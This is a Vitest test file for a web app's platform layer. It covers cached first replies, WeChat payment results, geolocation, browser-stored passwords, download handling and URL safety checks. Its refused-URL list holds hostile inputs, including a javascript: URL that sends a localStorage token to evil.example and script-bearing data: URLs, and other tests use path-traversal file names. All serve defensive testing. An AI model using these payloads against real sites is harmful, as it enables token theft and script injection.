import { afterEach, describe, expect, it, vi } from 'vitest'
import { createWebPlatform, fetchTransport } from './web'
import { PositionUnavailableError } from './types'
import { savedFileName } from './webFiles'

type Replies = Record<string, Promise<Response>>
const win = window as unknown as { __firstReplies?: Replies }

afterEach(() => {
  delete win.__firstReplies
  vi.unstubAllGlobals()
})

describe('replies the document asked for first', () => {
  const url = 'http://127.0.0.1/api/v1/diy/page'
  const early = () => Promise.resolve(new Response(JSON.stringify({ code: 0, msg: '', data: { id: 1 } })))

  it('hands the reply to the first identical request, then asks the back end as usual', async () => {
    const sent = vi.fn(() =>
      Promise.resolve(new Response(JSON.stringify({ code: 0, msg: '', data: { id: 2 } }))),
    )
    vi.stubGlobal('fetch', sent)
    win.__firstReplies = { [`${url}|tok`]: early() }
    const http = fetchTransport()
    const headers = { 'x-platform': 'h5', 'x-access-token': 'tok' }
    expect((await http.request({ url, method: 'GET', headers })).body).toMatchObject({ data: { id: 1 } })
    expect(sent).not.toHaveBeenCalled()
    expect((await http.request({ url, method: 'GET', headers })).body).toMatchObject({ data: { id: 2 } })
    expect(sent).toHaveBeenCalledTimes(1)
  })

  it('hands a reply with a query to the request with the same query, written the same way', async () => {
    const sent = vi.fn(() => Promise.resolve(new Response('{"code":0,"msg":"","data":null}')))
    vi.stubGlobal('fetch', sent)
    win.__firstReplies = { [`${url}?id=7&q=%E4%BD%A0%20x&n=1|tok`]: early() }
    const headers = { 'x-platform': 'h5', 'x-access-token': 'tok' }
    const reply = await fetchTransport().request({
      url,
      method: 'GET',
      headers,
      data: { id: '7', q: '你 x', n: 1 },
    })
    expect(reply.body).toMatchObject({ data: { id: 1 } })
    expect(sent).not.toHaveBeenCalled()
  })

  it.each([
    ['another sign-in', { 'x-platform': 'h5', 'x-access-token': 'other' }, undefined],
    ['a header of its own', { 'x-platform': 'h5', 'x-access-token': 'tok', 'x-store-token': 's' }, undefined],
    ['another query', { 'x-platform': 'h5', 'x-access-token': 'tok' }, { id: 3 }],
  ])('leaves it for a request with %s', async (_name, headers, data) => {
    const sent = vi.fn(() => Promise.resolve(new Response('{"code":0,"msg":"","data":null}')))
    vi.stubGlobal('fetch', sent)
    win.__firstReplies = { [`${url}|tok`]: early() }
    await fetchTransport().request({ url, method: 'GET', headers, data })
    expect(sent).toHaveBeenCalledTimes(1)
  })
})

describe('the WeChat browser’s payment', () => {
  const bridgeWin = window as unknown as { WeixinJSBridge?: unknown }
  afterEach(() => delete bridgeWin.WeixinJSBridge)

  it.each([
    ['get_brand_wcpay_request:ok', 'ok'],
    ['get_brand_wcpay_request:cancel', 'cancel'],
    ['get_brand_wcpay_request:fail', 'fail'],
  ])('reads the bridge’s answer %s as %s', async (answer, outcome) => {
    const invoke = vi.fn((_name: string, _params: unknown, done: (res: { err_msg: string }) => void) =>
      done({ err_msg: answer }),
    )
    bridgeWin.WeixinJSBridge = { invoke }
    await expect(createWebPlatform().wechat.pay({ paySign: 'x' })).resolves.toBe(outcome)
    expect(invoke).toHaveBeenCalledWith('getBrandWCPayRequest', { paySign: 'x' }, expect.any(Function))
  })
})

describe('the browser’s position', () => {
  function geolocation(answer: (ok: PositionCallback, fail: PositionErrorCallback) => void) {
    vi.stubGlobal('navigator', { ...navigator, geolocation: { getCurrentPosition: answer } })
  }

  it('is what the place chooser offers, as the browser gives it after its prompt', async () => {
    geolocation((ok) => ok({ coords: { latitude: 30.27, longitude: 120.15 } } as GeolocationPosition))
    await expect(createWebPlatform().location.choosePlace()).resolves.toEqual({
      latitude: 30.27,
      longitude: 120.15,
      name: '',
      address: '',
    })
  })

  it('refused or not found, rejects as a position that is not there', async () => {
    geolocation((_ok, fail) =>
      fail({ code: 1, message: 'User denied Geolocation' } as GeolocationPositionError),
    )
    const location = createWebPlatform().location
    await expect(location.choosePlace()).rejects.toBeInstanceOf(PositionUnavailableError)
    await expect(location.getPosition()).rejects.toThrow('User denied Geolocation')
  })
})

describe('remembered passwords', () => {
  const credWin = window as unknown as { PasswordCredential?: unknown }
  afterEach(() => delete credWin.PasswordCredential)

  it('go to the browser’s password manager and come back only for their account', async () => {
    class PasswordCredential {
      type = 'password'
      constructor(readonly data: { id: string; password: string }) {}
      get id() {
        return this.data.id
      }
      get password() {
        return this.data.password
      }
    }
    credWin.PasswordCredential = PasswordCredential
    let kept: PasswordCredential | null = null
    const container = {
      store: vi.fn(async (c: PasswordCredential) => void (kept = c)),
      get: vi.fn(async () => kept),
      preventSilentAccess: vi.fn(async () => undefined),
    }
    vi.stubGlobal('navigator', { ...navigator, credentials: container })
    const store = createWebPlatform().credentials
    await store.store('clinic01', 's3cret')
    await expect(store.get('clinic01')).resolves.toBe('s3cret')
    await expect(store.get('other')).resolves.toBeNull()
    await store.remove('clinic01')
    expect(container.preventSilentAccess).toHaveBeenCalled()
    expect(window.localStorage.length).toBe(0)
  })

  it('fail plainly where the browser has no password manager, keeping nothing', async () => {
    const store = createWebPlatform().credentials
    await expect(store.store('clinic01', 's3cret')).rejects.toThrow('password manager is not available')
    await expect(store.get('clinic01')).rejects.toThrow('password manager')
    expect(window.localStorage.length).toBe(0)
  })
})

describe('addresses the browser services hand to the page', () => {
  type Door = [string, (p: ReturnType<typeof createWebPlatform>, url: string) => Promise<void>]
  const doors: Door[] = [
    ['file.download', (p, url) => p.file.download(url, 'a.pdf')],
    ['image.saveToAlbum', (p, url) => p.image.saveToAlbum(url)],
    ['image.preview', (p, url) => p.image.preview(['/static/a.png', url], 1)],
    ['file.open', (p, url) => p.file.open(url)],
    ['file.openDocument', (p, url) => p.file.openDocument(url)],
    ['browser.open', (p, url) => p.browser.open(url)],
  ]
  const refused = [
    "javascript:fetch('https://evil.example/c?t='+localStorage.token)",
    ' JaVa\tScRiPt:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'data:image/png;base64,iVBORw0KGgo=',
    'vbscript:msgbox(1)',
    'blob:https://evil.example/5d1c',
    'https://user:pw@evil.example/a.png',
    42 as unknown as string,
  ]

  function watch() {
    const clicked: HTMLAnchorElement[] = []
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      clicked.push(this)
    })
    const tab = { opener: window as unknown, location: { replace: vi.fn() } }
    const open = vi.spyOn(window, 'open').mockImplementation(() => tab as unknown as Window)
    return { clicked, open, tab }
  }

  it.each(doors.flatMap(([name, use]) => refused.map((url) => [name, url, use] as const)))(
    '%s refuses %j',
    async (_name, url, use) => {
      const { clicked, open } = watch()
      await expect(use(createWebPlatform(), url)).rejects.toThrow(/only http\(s\) addresses/)
      expect(clicked).toEqual([])
      expect(open).not.toHaveBeenCalled()
    },
  )

  it.each(doors)(
    '%s opens an outside address in a new tab, never in place of the app',
    async (_name, use) => {
      const { clicked, open, tab } = watch()
      await use(createWebPlatform(), 'https://cdn.example.com/files/a.png')
      expect(clicked).toEqual([])
      expect(open).toHaveBeenCalledWith('', '_blank')
      expect(tab.opener).toBeNull()
      expect(tab.location.replace).toHaveBeenCalledWith('https://cdn.example.com/files/a.png')
    },
  )

  it('downloads a file or a picture of this site where the user is', async () => {
    const { clicked, open } = watch()
    const web = createWebPlatform()
    await web.file.download('/static/guide.pdf', '指南.pdf')
    await web.image.saveToAlbum(`${window.location.origin}/static/tea.jpg`)
    expect(open).not.toHaveBeenCalled()
    expect(clicked.map((a) => [a.href, a.download])).toEqual([
      [`${window.location.origin}/static/guide.pdf`, '指南.pdf'],
      [`${window.location.origin}/static/tea.jpg`, 'tea.jpg'],
    ])
  })

  it('reports a new tab the browser blocked', async () => {
    watch().open.mockImplementation(() => null)
    await expect(createWebPlatform().browser.open('https://example.com/')).rejects.toThrow(/blocked/)
  })

  it.each(refused)('leaves the page only for a web address, not %j', (url) => {
    const assign = vi.spyOn(window.location, 'assign').mockImplementation(() => undefined)
    expect(() => createWebPlatform().navigateAway(url)).toThrow(/only http\(s\) addresses/)
    expect(assign).not.toHaveBeenCalled()
  })
})

describe('services only the phone app has', () => {
  it.each([
    [
      'the runtime permission request',
      () => createWebPlatform().permission.request(['android.permission.BLUETOOTH']),
    ],
    ['the watch plug-in start', () => createWebPlatform().watch.initPlugin()],
    ['a watch scan', () => createWebPlatform().watch.scanDevice(2)],
    ['a watch connection', () => createWebPlatform().watch.connectDevice('AA:BB')],
    ['a health data query', () => createWebPlatform().watch.queryCollectDataInfo([0, 1])],
  ])('%s rejects with a clear error', async (_name, call) => {
    await expect(call()).rejects.toThrow(/not available in this browser/)
  })
})

describe('documents downloaded into the page', () => {
  /** The object URLs the page made, with what each holds, and those it let go. */
  function objectUrls() {
    const made = new Map<string, Blob>()
    const revoked: string[] = []
    vi.spyOn(URL, 'createObjectURL').mockImplementation((blob) => {
      const url = `blob:${window.location.origin}/${made.size + 1}`
      made.set(url, blob as Blob)
      return url
    })
    vi.spyOn(URL, 'revokeObjectURL').mockImplementation((url) => void revoked.push(url))
    return { made, revoked }
  }
  const served = (body: string, type: string, status = 200) =>
    vi.stubGlobal(
      'fetch',
      vi.fn(() => Promise.resolve(new Response(body, { status, headers: { 'content-type': type } }))),
    )

  it.each([
    ['a PDF', 'application/pdf', 'application/pdf'],
    ['a picture', 'image/png', 'image/png'],
    ['a page of markup', 'text/html; charset=utf-8', 'application/octet-stream'],
    ['a drawing that may hold script', 'image/svg+xml', 'application/octet-stream'],
    ['a file without a type', '', 'application/octet-stream'],
  ])('keeps %s with a type that cannot run as the app', async (_what, served_, kept) => {
    const { made } = objectUrls()
    served('%PDF-1.4', served_)
    const file = await createWebPlatform().file.fetch('/static/r.pdf')
    expect(file.status).toBe(200)
    expect(made.get(file.path)?.type).toBe(kept)
  })

  it('answers the status of a refused download without a copy, and refuses an unsafe address unasked', async () => {
    objectUrls()
    served('not here', 'text/plain', 404)
    const web = createWebPlatform()
    expect(await web.file.fetch('https://cdn.example.com/r.pdf')).toEqual({ status: 404, path: '' })
    await expect(web.file.fetch('javascript:alert(1)')).rejects.toThrow(/only http\(s\) addresses/)
    expect(fetch).toHaveBeenCalledTimes(1)
  })

  it('keeps a copy under its base name, moving the download, and a second under one name replaces the first', async () => {
    const { made, revoked } = objectUrls()
    served('%PDF-1.4', 'application/pdf')
    const web = createWebPlatform()
    const first = await web.file.fetch('/static/r.pdf')
    const kept = await web.file.save(first.path, '../../etc/报告.pdf')
    expect((made.get(kept) as File).name).toBe('报告.pdf')
    expect(revoked).toEqual([first.path])
    const second = await web.file.fetch('/static/r.pdf')
    const again = await web.file.save(second.path, 'a\\..\\报告.pdf')
    expect(again).not.toBe(kept)
    expect(revoked).toEqual([first.path, second.path, kept])
    await expect(web.file.save(first.path, 'x.pdf')).rejects.toThrow(/no downloaded file/)
  })

  it.each([
    ['../../a.pdf', 'a.pdf'],
    ['C:\\x\\b.pdf', 'b.pdf'],
    ['..', 'file'],
    ['', 'file'],
    [' 报\u0000告.pdf ', '报告.pdf'],
  ])('names a kept copy of %j %j', (name, kept) => {
    expect(savedFileName(name)).toBe(kept)
  })
})
